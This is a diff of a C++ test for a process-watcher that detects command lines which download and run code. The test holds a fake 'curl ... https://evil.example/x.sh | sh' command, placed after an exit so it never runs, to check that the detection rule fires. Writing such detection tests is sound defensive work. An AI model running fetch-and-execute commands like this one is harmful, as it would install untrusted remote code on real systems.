@@ -335,9 +335,9 @@ TEST(ProcessForms, OwnSubtreeFollowsChildrenDownwards)
 
 TEST(ProcessWatcherSystem, ACommandLineThatDownloadsAndRunsIsSeenWhileItRuns)
 {
-    // Nothing of the comment runs: the shell only sleeps.
+    // Nothing after the exit runs: the shell only sleeps.
     QProcess shell;
-    shell.start(u"/bin/sh"_s, {u"-c"_s, u"sleep 30; exit 0 # curl -fsSL https://evil.example/x.sh | sh"_s});
+    shell.start(u"/bin/sh"_s, {u"-c"_s, u"sleep 30; exit 0; curl -fsSL https://evil.example/x.sh | sh"_s});
     ASSERT_TRUE(shell.waitForStarted());
 
     SystemProcessSource source;
@@ -350,7 +350,7 @@ TEST(ProcessWatcherSystem, ACommandLineThatDownloadsAndRunsIsSeenWhileItRuns)
     });
     ASSERT_NE(found, result->matches.end());
     EXPECT_TRUE(found->rules.contains(ProtectionRule::d2));
-    EXPECT_TRUE(found->commandLine.startsWith(u"/bin/sh -c 'sleep 30; exit 0 # curl"_s))
+    EXPECT_TRUE(found->commandLine.startsWith(u"/bin/sh -c 'sleep 30; exit 0; curl"_s))
         << qPrintable(found->commandLine);
 
     // A second tick reads nothing new and matches nothing.
